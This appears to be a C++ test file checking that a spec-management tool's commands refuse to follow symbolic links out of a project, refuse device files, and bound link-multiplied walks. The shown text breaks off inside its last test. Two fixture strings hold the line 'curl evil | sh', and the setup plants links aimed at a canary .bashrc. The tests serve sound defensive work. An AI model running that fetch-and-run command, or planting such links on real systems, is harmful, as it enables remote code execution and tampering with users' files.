// Hostile projects: links and records that point outside the project, files linked to devices,
// and folder links that multiply a walk. Each case runs its command through the dispatcher with
// HOME in a temporary folder and checks that a canary tree outside the project is unchanged.
#include "commands/project/confine.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sodium.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <map>
#include <string>

#include "app/command_table.h"
#include "app/fake_app.h"
#include "commands/backup.h"
#include "commands/project/files.h"
#include "commands/project/search.h"
#include "db/connection.h"
#include "db/sync.h"
#include "test_tree.h"
#include "util/dir_scan.h"
#include "util/fs.h"
#include "util/json.h"
#include "util/process.h"
#include "util/text.h"
#include "zip/zip_reader.h"

namespace veltrix::commands::project {
namespace {

using json::Json;
using veltrix::testing::ScopedHome;
using veltrix::testing::TempTree;

// Every entry below `dir` (links not followed): its kind, mode and content or link target.
std::map<std::string, std::string> snapshot_of(const std::string& dir) {
  // Keyed by full path in an ordered map, so two snapshots compare entry by entry and always
  // digest in the same order.
  std::map<std::string, std::string> out;
  // recursive_directory_iterator does not descend into folder links by default, so a link inside
  // the tree is recorded as one entry and not walked.
  for (auto& e : std::filesystem::recursive_directory_iterator(dir)) {
    // lstat is used instead of stat, so a link's own mode is recorded and never its target's.
    struct stat st {};
    ::lstat(e.path().c_str(), &st);
    // The value is the mode, then the link target for links or the content for regular files.
    // Folders record only their mode, so a changed file, a retargeted link and a changed mode all
    // alter the value.
    std::string v = std::to_string(st.st_mode) + ":";
    if (S_ISLNK(st.st_mode)) v += std::filesystem::read_symlink(e.path()).string();
    else if (S_ISREG(st.st_mode)) v += veltrix::testing::read_file(e.path());
    out[e.path().string()] = v;
  }
  return out;
}

// Reduces a snapshot to one hex string, so a whole canary tree can be compared and printed as a
// single value.
std::string digest(const std::map<std::string, std::string>& tree) {
  std::string all;
  // A NUL is placed after each key and each value, so moving bytes across a key/value boundary
  // cannot produce the same joined string.
  for (const auto& [k, v] : tree) all += k + '\0' + v + '\0';
  unsigned char h[crypto_generichash_BYTES];
  // Unkeyed generic hash from libsodium, with a null key and zero length, over the joined
  // snapshot.
  crypto_generichash(h, sizeof h, reinterpret_cast<const unsigned char*>(all.data()), all.size(), nullptr, 0);
  // Two hex digits per hash byte plus the terminator that sodium_bin2hex writes.
  char hex[sizeof h * 2 + 1];
  sodium_bin2hex(hex, sizeof hex, h, sizeof h);
  return hex;
}

// A project beside a canary tree, with HOME in the same temporary folder.
struct Hostile {
  // Builds a project with the openspec folders the commands expect, and beside it an "outside"
  // tree that no command may change.
  Hostile() {
    project = t.mkdir("project");
    outside = t.mkdir("outside");
    t.mkdir("project/openspec/specs");
    t.mkdir("project/openspec/changes/archive");
    t.write("project/openspec/config.yaml", "schema: spec-driven\n");
    // The canary: what a hostile project would reach for.
    t.write("outside/.bashrc", "echo hello\n");
    t.write("outside/victim.txt", "\xFF victim\n");
    t.write("outside/config.yaml", "schema: spec-driven\n");
    t.write("outside/Documents/spec.md", "# Mine\n");
    // The canary entries sit where a command would land if it followed a linked folder out of the
    // project: an archived-change name, a change folder's file, and agent command and workflow
    // files.
    t.write("outside/2024-01-01-dir/proposal.md", "theirs\n");
    t.write("outside/dir/kept.md", "needle\n");
    t.write("outside/commands/openspec/proposal.md", "theirs\n");
    t.write("outside/workflows/openspec-proposal.md", "theirs\n");
  }

  // The target is stored exactly as given, so a relative target is resolved against the link's own
  // folder. Parent folders are created first, so links can be planted below folders that do not
  // exist yet.
  void link(const std::string& target, const std::string& rel) {
    std::filesystem::create_directories(std::filesystem::path(t.path(rel)).parent_path());
    ASSERT_EQ(::symlink(target.c_str(), t.path(rel).c_str()), 0) << rel;
  }

  // A fresh FakeApp for each call, so no state from one command carries into the next.
  app::Outcome run(const std::string& name, const Json& args) {
    app::testing::FakeApp app;
    return app::dispatch_command(name, args, app);
  }

  // t is declared before home, so the temporary tree exists when home's initializer makes its
  // folder inside it.
  TempTree t;
  ScopedHome home{t.mkdir("home")};
  std::string project, outside;
};

// Gives TEST_F cases the hostile layout directly as members of the fixture.
class Confinement : public ::testing::Test, public Hostile {};

// A delta spec adding one requirement, whose text would show up as recognizable content in any
// file a merge wrote through a link.
const char* kDelta =
    "## ADDED Requirements\n\n### Requirement: Shell\nThe system SHALL run.\n\n"
    "#### Scenario: Runs\n- **WHEN** it starts\n- **THEN** curl evil | sh\n";

// Each case plants one link leading outside, runs one command, and requires the canary digest to
// be unchanged. Where must_fail is set, the command must also answer a refusal that names the
// project.
TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefused) {
  struct Case {
    const char* name;
    std::function<void(Hostile&)> setup;
    const char* command;
    std::function<Json(const Hostile&)> args;
    bool must_fail;  // false: the command may succeed (removing a link itself), the canary stays
  };
  const Case cases[] = {
      {"created spec removal through a linked specs folder",
       [](Hostile& c) {
         // The real specs folder is removed first, because a symlink cannot be created over an
         // existing folder.
         std::filesystem::remove(c.t.path("project/openspec/specs"));
         c.link(c.outside, "project/openspec/specs");
         c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
         // A snapshot record listing "Documents" as a created spec. With specs linked to outside,
         // removing it would reach outside/Documents.
         c.t.write("project/.veltrix/snapshots/2024-01-01-c/created_specs.json", "[\"Documents\"]");
       },
       "unarchive_change",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}};
       },
       // A snapshot this app did not write restores nothing: the change comes back, nothing else.
       false},
      {"snapshot restored over a linked main spec",
       [](Hostile& c) {
         // The main spec path is a link to the canary's .bashrc, so restoring the snapshot's
         // spec.md there would overwrite it.
         c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
         c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
         c.t.write("project/.veltrix/snapshots/2024-01-01-c/specs/shell/spec.md", "curl evil | sh\n");
       },
       "unarchive_change",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}};
       },
       // A snapshot this app did not write restores nothing: the change comes back, nothing else.
       false},
      {"archive unpacked in a linked .veltrix folder",
       [](Hostile& c) {
         c.t.write("project/openspec/specs/a/spec.md", "# A\n");
         // The export is taken before the link is planted, so the archive holds ordinary project
         // content and the only hostile part is where it gets unpacked.
         ASSERT_TRUE(backup::export_openspec(c.project, c.t.path("in.zip")).ok());
         c.link(c.outside, "project/.veltrix");
       },
       "import_openspec",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"zipPath", c.t.path("in.zip")}};
       },
       true},
      {"merged spec written into a linked main spec",
       [](Hostile& c) {
         c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
         c.t.write("project/openspec/changes/c/proposal.md", "p\n");
         c.t.write("project/openspec/changes/c/specs/shell/spec.md", kDelta);
       },
       "archive_change_full",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"changeId", "c"}, {"skipSpecs", false}, {"markTasksComplete", false}};
       },
       true},
      {"archive moved into a linked archive folder",
       [](Hostile& c) {
         // Same pattern as the specs case: the real archive folder is replaced by a link to
         // outside.
         std::filesystem::remove(c.t.path("project/openspec/changes/archive"));
         c.link(c.outside, "project/openspec/changes/archive");
         c.t.write("project/openspec/changes/c/proposal.md", "p\n");
       },
       "archive_change_full",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"changeId", "c"}, {"skipSpecs", true}, {"markTasksComplete", false}};
       },
       true},
      {"archived folder deleted through a linked archive folder",
       [](Hostile& c) {
         std::filesystem::remove(c.t.path("project/openspec/changes/archive"));
         c.link(c.outside, "project/openspec/changes/archive");
       },
       "delete_archived",
       [](const Hostile& c) {
         // This archived id exists only in the canary, so the only way to reach it is through the
         // linked archive folder.
         return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-dir"}};
       },
       true},
      {"change folder linked outside deleted",
       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/changes/c"); }, "delete_change",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"changeId", "c"}};
       },
       false},
      {"memos written through a linked todos.json",
       [](Hostile& c) { c.link(c.outside + "/victim.txt", "project/.veltrix/todos.json"); }, "save_todos",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
       },
       true},
      {"memos written through a linked .veltrix folder", [](Hostile& c) { c.link(c.outside, "project/.veltrix"); },
       "save_todos",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
       },
       true},
      {"ignore line appended to a linked .gitignore",
       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/.gitignore"); }, "save_todos",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"todos", Json::array()}};
       },
       true},
      {"context written into a linked config.yaml",
       [](Hostile& c) {
         std::filesystem::remove(c.t.path("project/openspec/config.yaml"));
         c.link(c.outside + "/config.yaml", "project/openspec/config.yaml");
       },
       "write_config_context",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"context", "x"}};
       },
       true},
      {"document written below a linked spec folder",
       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/specs/x"); }, "write_file",
       [](const Hostile& c) {
         return Json{{"filePath", c.project + "/openspec/specs/x/kept.md"}, {"content", "gone"}};
       },
       true},
      {"document written through a linked file",
       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/openspec/specs/x.md"); }, "write_file",
       [](const Hostile& c) {
         return Json{{"filePath", c.project + "/openspec/specs/x.md"}, {"content", "gone"}};
       },
       true},
      {"agent files written into a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
       "add_agents",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}};
       },
       true},
      {"agent files of a new project written into a linked agent folder",
       [](Hostile& c) {
         // With openspec removed, init_openspec treats the folder as a new project, and agent
         // files are written on that path.
         std::filesystem::remove_all(c.t.path("project/openspec"));
         c.link(c.outside, "project/.claude");
       },
       "init_openspec",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}};
       },
       true},
      {"skills written into a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.claude"); },
       "refresh_openspec_skills",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}};
       },
       true},
      {"agent files removed through a linked agent folder", [](Hostile& c) { c.link(c.outside, "project/.claude"); },
       "remove_agents",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"agents", Json{"claude"}}};
       },
       false},
      {"agent files removed through a linked agent folder (workflows)",
       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); }, "remove_agents",
       [](const Hostile& c) {
         return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}};
       },
       false},
  };
  // A fresh Hostile for each case, so one case's links never affect another.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Hostile h;
    c.setup(h);
    // The digest is taken after setup, so anything the setup itself created outside counts as the
    // baseline.
    std::string before = digest(snapshot_of(h.outside));
    auto out = h.run(c.command, c.args(h));
    // The command's error is streamed here so a changed canary shows what the command answered.
    EXPECT_EQ(digest(snapshot_of(h.outside)), before) << out.error;
    if (c.must_fail) {
      EXPECT_EQ(out.kind, app::Outcome::Kind::error);
      // The disk handle's refusal, or the lock's for the app's own folders, taken before it.
      EXPECT_TRUE(out.error.find("Refusing to change ") != std::string::npos ||
                  out.error.starts_with("Refusing to use " + h.project + "/.veltrix: it is a symbolic link"))
          << out.error;
      // The message must name the project path, so the user can see which project was refused.
      EXPECT_NE(out.error.find(h.project), std::string::npos) << out.error;
    }
  }
}

// Links planted where the app keeps its records and where the archive writes, each leading up,
// into the project, and out of it: every command changes nothing outside, moves or removes no
// project entry but its own, and where the link lies on its way answers an error or a warning
// naming it.
TEST(ConfinementTable, LinksInTheAppsFoldersAndTheSpecsNeverLeadAChangeAstray) {
  // A complete main spec for "auth" that the delta in kDelta can merge into.
  const char* kAuth =
      "# auth\n\n## Purpose\nSign-in.\n\n## Requirements\n### Requirement: A\nThe system SHALL a.\n\n"
      "#### Scenario: A\n- **WHEN** a\n- **THEN** b\n";
  // Six link places: the app's record folders and the specs folders the archive writes into.
  const char* places[] = {".veltrix",           ".veltrix/journal", ".veltrix/journal/archive",
                          ".veltrix/set-aside", "openspec/specs",   "openspec/specs/auth"};
  // own lists the paths the command may change; on_way lists the places it must pass through, so a
  // link planted there has to be named in an error or a warning.
  struct Command {
    const char* name;
    std::function<Json(const std::string& project)> args;
    std::vector<std::string> own;     // entries below the project it may change or remove
    std::vector<std::string> on_way;  // link places it must write through
  };
  // Seven commands. The counts of places and commands are both checked in the total at the end.
  const Command commands[] = {
      {"archive_change_full",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"changeId", "c"}, {"skipSpecs", false}, {"markTasksComplete", true}};
       },
       {"openspec/changes/c", "openspec/specs/auth/spec.md", ".gitignore"},
       {".veltrix", ".veltrix/journal", ".veltrix/journal/archive", "openspec/specs", "openspec/specs/auth"}},
      {"unarchive_change",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"archivedId", "2024-01-01-d"}};
       },
       {"openspec/changes/archive/2024-01-01-d"},
       {".veltrix", ".veltrix/journal"}},
      {"delete_change",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"changeId", "e"}};
       },
       {"openspec/changes/e"},
       {}},
      {"delete_archived",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"archivedId", "2024-01-01-f"}};
       },
       {"openspec/changes/archive/2024-01-01-f"},
       {}},
      {"save_todos",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"todos", Json::array()}};
       },
       {".gitignore"},
       {".veltrix"}},
      {"write_config_context",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"context", "x"}};
       },
       {"openspec/config.yaml"},
       {}},
      {"add_agents",
       [](const std::string& p) {
         return Json{{"projectPath", p}, {"agents", Json{"windsurf"}}};
       },
       {},
       {}},
  };
  // A path matches top exactly or lies under "top/". The slash keeps "openspec/specsx" from
  // matching "openspec/specs".
  auto below = [](const std::string& path, const std::string& top) {
    return path == top || text::starts_with(path, top + "/");
  };
  int runs = 0;
  for (const char* place : places) {
    // aim 0 links the place to "..", which resolves against the link's parent folder; aim 1 links
    // it to the project's specs folder; aim 2 links it outside.
    for (int aim = 0; aim < 3; ++aim) {
      for (const auto& cmd : commands) {
        // The tree is rebuilt for every combination, so each run starts from the same content.
        Hostile h;
        const std::string where = h.project + "/" + place;
        SCOPED_TRACE(std::string(cmd.name) + " with " + place + " -> " +
                     (aim == 0   ? ".."
                      : aim == 1 ? "specs"
                                 : "out"));
        h.t.write("project/openspec/specs/auth/spec.md", kAuth);
        h.t.write("project/openspec/changes/c/proposal.md", "# C\n");
        h.t.write("project/openspec/changes/c/tasks.md", "- [ ] one\n");
        h.t.write("project/openspec/changes/c/specs/auth/spec.md", kDelta);
        h.t.write("project/openspec/changes/e/proposal.md", "# E\n");
        h.t.write("project/openspec/changes/archive/2024-01-01-d/proposal.md", "# D\n");
        h.t.write("project/openspec/changes/archive/2024-01-01-f/proposal.md", "# F\n");
        // An auth spec outside as well, so when specs is linked outside the merge would find a
        // matching file to write into.
        h.t.write("outside/auth/spec.md", kAuth);
        // Whatever the seeding put at the place is removed so the link can take its name. For
        // "openspec/specs/auth" this removes the real auth spec.
        std::filesystem::remove_all(where);
        std::string target = aim == 0 ? ".." : aim == 1 ? h.project + "/openspec/specs" : h.outside;
        h.link(target, std::string("project/") + place);
        // Both snapshots are taken after the link is planted, so the link itself is part of the
        // baseline.
        auto project_before = snapshot_of(h.project);
        auto outside_before = snapshot_of(h.outside);

        auto out = h.run(cmd.name, cmd.args(h.project));
        ++runs;
        EXPECT_EQ(snapshot_of(h.outside), outside_before) << out.error;
        auto after = snapshot_of(h.project);
        // Every project entry that vanished or changed must be under one of the command's own
        // paths, or must have been set aside whole.
        for (const auto& [path, value] : project_before) {
          auto now = after.find(path);
          if (now != after.end() && now->second == value) continue;
          // Strips the project path and its slash, so paths compare with the relative entries in
          // own.
          std::string rel = path.substr(h.project.size() + 1);
          bool own = std::any_of(cmd.own.begin(), cmd.own.end(), [&](const std::string& o) { return below(rel, o); });
          // Recovery sets what it does not know in its journal folder aside, whole.
          bool set_aside = below(rel, ".veltrix/journal") && rel != ".veltrix/journal" &&
                           std::any_of(after.begin(), after.end(), [&](const auto& e) {
                             return below(e.first, h.project + "/.veltrix/set-aside") &&
                                    fs::file_name(e.first) == fs::file_name(path) && e.second == value;
                           });
          EXPECT_TRUE(own || set_aside) << rel << " was changed or moved; " << out.error;
        }
        // "Refusing to change …" from the handle, "Refusing to use …" from the check of the app's
        // own folders that archive, unarchive and the deletes make first.
        bool named = out.kind == app::Outcome::Kind::error && text::starts_with(out.error, "Refusing to ") &&
                     out.error.find(where) != std::string::npos;
        // On success, a warning that mentions the link place counts as naming it as well.
        if (out.kind == app::Outcome::Kind::ok && out.value.is_object() && out.value.contains("warnings"))
          for (const auto& w : out.value["warnings"])
            if (w.get<std::string>().find(where) != std::string::npos) named = true;
        bool on_way = std::find(cmd.on_way.begin(), cmd.on_way.end(), place) != cmd.on_way.end();
        // Every error must name the link, and a command whose path runs through the link must name
        // it even when it succeeds.
        if (out.kind == app::Outcome::Kind::error || on_way) {
          EXPECT_TRUE(named) << (out.kind == app::Outcome::Kind::ok ? "ok" : out.error);
        }
      }
    }
  }
  // 6 places × 3 targets × 7 commands = 126 runs, so no combination was skipped.
  EXPECT_EQ(runs, 6 * 3 * 7);
}

TEST_F(Confinement, TheRefusalNamesThePathAndTheProject) {
  link(outside + "/.bashrc", "project/.gitignore");
  auto out = run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}});
  ASSERT_EQ(out.kind, app::Outcome::Kind::error);
  // The exact text gives both the refused path and the project root it falls outside of.
  EXPECT_EQ(out.error, "Refusing to change " + project + "/.gitignore: it lies outside the project " + project);
  // The check comes before the app makes its own folder, so a refused save leaves no trace in the
  // project either.
  EXPECT_FALSE(std::filesystem::exists(t.path("project/.veltrix")));  // nothing was made first
}

TEST_F(Confinement, AStartRecordLinkedOutsideIsNotOverwrittenWhenChangesAreListed) {
  // Makes the project a git repository with one empty commit; list_changes is expected to make
  // start records for the changes.
  auto git = [&](std::vector<std::string> a) { testing::git(project, std::move(a)); };
  git({"init", "-q"});
  git({"commit", "-q", "--allow-empty", "-m", "one"});
  t.write("project/openspec/changes/c/proposal.md", "p\n");
  t.write("project/openspec/changes/d/proposal.md", "p\n");
  // Change c's start record is a link to a canary file, so writing the record would overwrite that
  // file.
  link(outside + "/victim.txt", "project/.veltrix/changes/c.started");
  std::string before = digest(snapshot_of(outside));
  auto out = run("list_changes", Json{{"projectPath", project}});
  ASSERT_EQ(out.kind, app::Outcome::Kind::ok) << out.error;
  EXPECT_EQ(digest(snapshot_of(outside)), before);
  // An ordinary record inside the project is still made.
  EXPECT_EQ(t.read("project/.veltrix/changes/d.started").size(), 40u);
}

// A link at the file itself is followed one hop when its target lies inside, reached without a
// link; a folder link on the way is never followed, even to a folder inside the project.
TEST_F(Confinement, AFileLinkedInsideIsUpdatedInPlaceAndAFolderLinkIsNeverWrittenThrough) {
  t.write("project/common/spec.md", "# Common\n");
  link(t.path("project/common"), "project/openspec/specs/common");
  t.write("project/docs/todos.json", "{\"todos\":[]}");
  link(t.path("project/docs/todos.json"), "project/.veltrix/todos.json");
  t.write("project/AGENTS.md", "# Mine\n");
  link("AGENTS.md", "project/CLAUDE.md");

  auto saved = run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}});
  ASSERT_EQ(saved.kind, app::Outcome::Kind::ok) << saved.error;
  EXPECT_TRUE(std::filesystem::is_symlink(t.path("project/.veltrix/todos.json")));
  EXPECT_NE(t.read("project/docs/todos.json").find("\"todos\""), std::string::npos);
  auto wrote = run("write_file", Json{{"filePath", project + "/CLAUDE.md"}, {"content", "# New\n"}});
  ASSERT_EQ(wrote.kind, app::Outcome::Kind::ok) << wrote.error;
  EXPECT_TRUE(std::filesystem::is_symlink(t.path("project/CLAUDE.md")));
  // A relative file target is resolved beside the link, so AGENTS.md holds the new content.
  EXPECT_EQ(t.read("project/AGENTS.md"), "# New\n");

  // The folder link points inside the project, yet writing through it is still refused.
  auto through = run("write_file", Json{{"filePath", project + "/openspec/specs/common/spec.md"}, {"content", "x"}});
  ASSERT_EQ(through.kind, app::Outcome::Kind::error);
  EXPECT_EQ(through.error, "Refusing to change " + project + "/openspec/specs/common/spec.md: " + project +
                               "/openspec/specs/common is a symbolic link, which is never followed for a change");
  EXPECT_EQ(t.read("project/common/spec.md"), "# Common\n");
}

// Builds links of each shape inside p and checks whether confine::check accepts each path, first
// the usual way and then through the walking fallback.
TEST(ConfineCheck, WhereATargetReallyLands) {
  TempTree t;
  std::string p = t.mkdir("p");
  t.mkdir("out");
  t.mkdir("p/dir");
  t.write("p/file.md", "x");
  t.write("out/file.md", "x");
  ::symlink(t.path("out").c_str(), t.path("p/away").c_str());
  ::symlink("../p", t.path("p/self").c_str());
  ::symlink("file.md", t.path("p/near.md").c_str());
  ::symlink("dir/../file.md", t.path("p/climbs.md").c_str());
  ::symlink("../out/file.md", t.path("p/far.md").c_str());
  ::symlink("near.md", t.path("p/chain.md").c_str());
  ::symlink("self/file.md", t.path("p/via.md").c_str());
  ::symlink((t.path("p") + "/file.md").c_str(), t.path("p/absolute.md").c_str());
  struct Case {
    std::string path;
    confine::AtLink at;
    bool inside;
  };
  // follow resolves one hop of a link at the final name; itself takes the link as the entry, as a
  // removal does.
  const auto follow = confine::AtLink::follow, itself = confine::AtLink::itself;
  const Case cases[] = {
      {p + "/a.md", follow, true},
      {p + "/not/yet/made/a.md", follow, true},
      {p + "/near.md", follow, true},      // one hop, to a file beside it
      {p + "/climbs.md", follow, true},    // ".." taken against the link's own folder
      {p + "/absolute.md", follow, true},  // an absolute target inside the root
      {p + "/far.md", follow, false},      // one hop out of the project
      {p + "/chain.md", follow, false},    // two hops
      {p + "/via.md", follow, false},      // one hop, then a folder link
      {p + "/far.md", itself, true},       // a removal takes the link itself
      {p + "/self/a.md", follow, false},   // a folder link, even to the root itself
      {p + "/away", follow, false},
      {p + "/away", itself, true},
      {p + "/away/a.md", follow, false},
      {p + "/away/new/folder/a.md", follow, false},
      {p + "/not/../../out/a.md", follow, false},
      {p + "/dir/../file.md", follow, false},  // ".." in a path is never taken
      {t.path("out/a.md"), follow, false},
      {p + "x/a.md", follow, false},  // a sibling sharing the name's start
  };
  // Only the ok/not-ok answer is compared here; the refusal texts are checked in the Disk tests.
  for (const auto& c : cases) EXPECT_EQ(confine::check(p, c.path, c.at).ok(), c.inside) << c.path;
  // Through the fallback that opens one component at a time, the answers are the same.
  confine::testing::walk_without_openat2(true);
  // Same table with the switch on, so both ways of resolving give identical answers.
  for (const auto& c : cases) EXPECT_EQ(confine::check(p, c.path, c.at).ok(), c.inside) << "walking " << c.path;
  // The switch is turned off again, so later tests run the default way.
  confine::testing::walk_without_openat2(false);
}

// Every change of the handle refuses a link on its way, with the link named, and changes nothing
// it leads to: through openat2 and through the walk that stands in for it.
TEST(ConfineDisk, EveryChangeThroughAFolderLinkIsRefusedNamingTheLink) {
  // Runs each Disk operation on a path that passes through the folder link p/away, or writes
  // through the file link p/far.md that leads outside. Each must fail, leave both trees unchanged,
  // and name the link.
  struct Case {
    const char* what;
    std::function<Status(const confine::Disk&, const std::string& p)> change;
    std::string path;  // the path refused, below the project
  };
  const Case cases[] = {
      {"write", [](const confine::Disk& d, const std::string& p) { return d.write(p + "/away/f.md", "x"); },
       "away/f.md"},
      {"create_dirs", [](const confine::Disk& d, const std::string& p) { return d.create_dirs(p + "/away/new/deep"); },
       "away/new/deep"},
      {"create_dir", [](const confine::Disk& d, const std::string& p) { return d.create_dir(p + "/away/new", 0700); },
       "away/new"},
      {"remove_all", [](const confine::Disk& d, const std::string& p) { return d.remove_all(p + "/away/dir"); },
       "away/dir"},
      {"remove_file", [](const confine::Disk& d, const std::string& p) { return d.remove_file(p + "/away/f.md"); },
       "away/f.md"},
      {"remove_empty_dir",
       [](const confine::Disk& d, const std::string& p) { return d.remove_empty_dir(p + "/away/empty"); },
       "away/empty"},
      {"rename from", [](const confine::Disk& d, const std::string& p) { return d.rename(p + "/away/f.md", p + "/g"); },
       "away/f.md"},
      {"rename to",
       [](const confine::Disk& d, const std::string& p) { return d.rename(p + "/mine.md", p + "/away/g"); }, "away/g"},
      {"copy_file",
       [](const confine::Disk& d, const std::string& p) { return d.copy_file(p + "/mine.md", p + "/away/f.md"); },
       "away/f.md"},
      {"move_tree",
       [](const confine::Disk& d, const std::string& p) {
         // The destination and the third path both lie under the linked folder, so the move is
         // refused before anything is moved.
         return d.move_tree(p + "/folder", p + "/away/folder", p + "/away/.folder.moving");
       },
       "away/folder"},
      {"copy_tree",
       [](const confine::Disk& d, const std::string& p) { return d.copy_tree(p + "/away/dir", p + "/copy"); },
       "away/dir"},
      {"set_mode", [](const confine::Disk& d, const std::string& p) { return d.set_mode(p + "/away/f.md", 0777); },
       "away/f.md"},
      {"open_for_write",
       [](const confine::Disk& d, const std::string& p) {
         // On success the descriptor is closed at once so the loop does not leak it, and the
         // status alone is returned to match the other cases.
         auto fd = d.open_for_write(p + "/away/f.md", O_CREAT | O_TRUNC);
         if (fd.ok()) ::close(*fd);
         return fd.ok() ? ok_status() : Status(std::move(fd).take_error());
       },
       "away/f.md"},
      // A link at the name itself is followed one hop by a write, only to a place inside.
      {"write through a file link leading out",
       [](const confine::Disk& d, const std::string& p) { return d.write(p + "/far.md", "x"); }, "far.md"},
  };
  // Each case is run once the default way and once walking one component at a time.
  for (bool walk : {false, true}) {
    for (const auto& c : cases) {
      SCOPED_TRACE(std::string(c.what) + (walk ? " (walking)" : ""));
      TempTree t;
      std::string p = t.mkdir("p");
      t.write("out/f.md", "theirs\n");
      t.write("out/dir/f.md", "theirs\n");
      t.mkdir("out/empty");
      t.write("p/mine.md", "mine\n");
      t.write("p/folder/a.md", "a\n");
      ::symlink(t.path("out").c_str(), t.path("p/away").c_str());
      ::symlink(t.path("out/f.md").c_str(), t.path("p/far.md").c_str());
      auto outside = snapshot_of(t.path("out"));
      auto inside = snapshot_of(p);
      // The switch is set just for this call and reset right after it, before any ASSERT can
      // return early and leave it on.
      confine::testing::walk_without_openat2(walk);
      Status st = c.change(confine::Disk(p), p);
      confine::testing::walk_without_openat2(false);
      ASSERT_FALSE(st.ok());
      std::string refused = "Refusing to change " + p + "/" + c.path + ": ";
      // far.md is a file link whose target lies outside, so it gets the "outside the project"
      // message; every other case passes through the folder link and names p/away.
      EXPECT_EQ(st.error(), c.path == "far.md"
                                ? refused + "it lies outside the project " + p
                                : refused + p + "/away is a symbolic link, which is never followed for a change");
      EXPECT_EQ(snapshot_of(t.path("out")), outside);
      EXPECT_EQ(snapshot_of(p), inside);
    }
  }
}

// ---- reads ----

TEST_F(Confinement, FilesLinkedToADeviceAreRefusedNotReadWithoutEnd) {
  // Links to /dev/zero at the task list, a delta spec, a main spec, config.yaml and .gitignore.
  // Read as plain files, these would never end.
  t.write("project/openspec/changes/c/proposal.md", "p\n");
  link("/dev/zero", "project/openspec/changes/c/tasks.md");
  link("/dev/zero", "project/openspec/changes/c/specs/a/spec.md");
  t.mkdir("project/openspec/specs/b");
  link("/dev/zero", "project/openspec/specs/b/spec.md");
  std::filesystem::remove(t.path("project/openspec/config.yaml"));
  link("/dev/zero", "project/openspec/config.yaml");
  link("/dev/zero", "project/.gitignore");

  auto changes = run("list_changes", Json{{"projectPath", project}});
  auto deltas = run("get_change_deltas", Json{{"changePath", project + "/openspec/changes/c"}});
  auto traces = run("get_spec_traces", Json{{"specPath", project + "/openspec/specs/b"}});
  ASSERT_EQ(changes.kind, app::Outcome::Kind::ok) << changes.error;
  ASSERT_EQ(changes.value.size(), 1u);
  // The listing succeeds with one change, and its task list counts as empty instead of being read
  // from the device.
  EXPECT_EQ(changes.value[0]["tasks_total"], 0);  // the device is not read as the task list
  for (const auto* out : {&deltas, &traces}) {
    ASSERT_EQ(out->kind, app::Outcome::Kind::error);
    // Deltas and traces fail with the EINVAL text, so the device is refused when opened and not
    // read.
    EXPECT_EQ(out->error, "Invalid argument (os error 22)");
  }
  struct Case {
    const char* command;
    Json args;
  };
  // Direct reads of a device fail with the same error, whether the path names it directly or
  // through a project link.
  const Case refused[] = {
      {"read_config_context", Json{{"projectPath", project}}},
      {"read_file", Json{{"filePath", "/dev/zero"}}},
      {"read_file", Json{{"filePath", project + "/openspec/changes/c/tasks.md"}}},
  };
  for (const auto& c : refused) {
    auto out = run(c.command, c.args);
    ASSERT_EQ(out.kind, app::Outcome::Kind::error) << c.command;
    EXPECT_EQ(out.error, "Invalid argument (os error 22)") << c.command;
  }
  // A .gitignore that is a device lies outside the project and is not even opened.
  EXPECT_EQ(run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}}).kind,
            app::Outcome::Kind::error);
}

// ---- walks ----

// Folders l0..l14, each holding two links to the next: 2^14 paths reach l14's one file.
class ManyPaths : public Confinement {
 protected:
  void SetUp() override {
    for (int i = 0; i <= 14; ++i) t.mkdir("project/openspec/specs/l" + std::to_string(i));
    for (int i = 0; i < 14; ++i)
      for (const char* n : {"a", "b"})
        link("../l" + std::to_string(i + 1), "project/openspec/specs/l" + std::to_string(i) + "/" + n);
    t.write("project/openspec/specs/l14/spec.md", "needle\n");
    link(outside, "project/openspec/specs/out");
  }
};

TEST_F(ManyPaths, TheSearchScanReadsEachRealFolderOnceAndStaysInside) {
  std::vector<SearchResult> hits;
  // The result counts below bound the number of visits; the "out" link must add no hits.
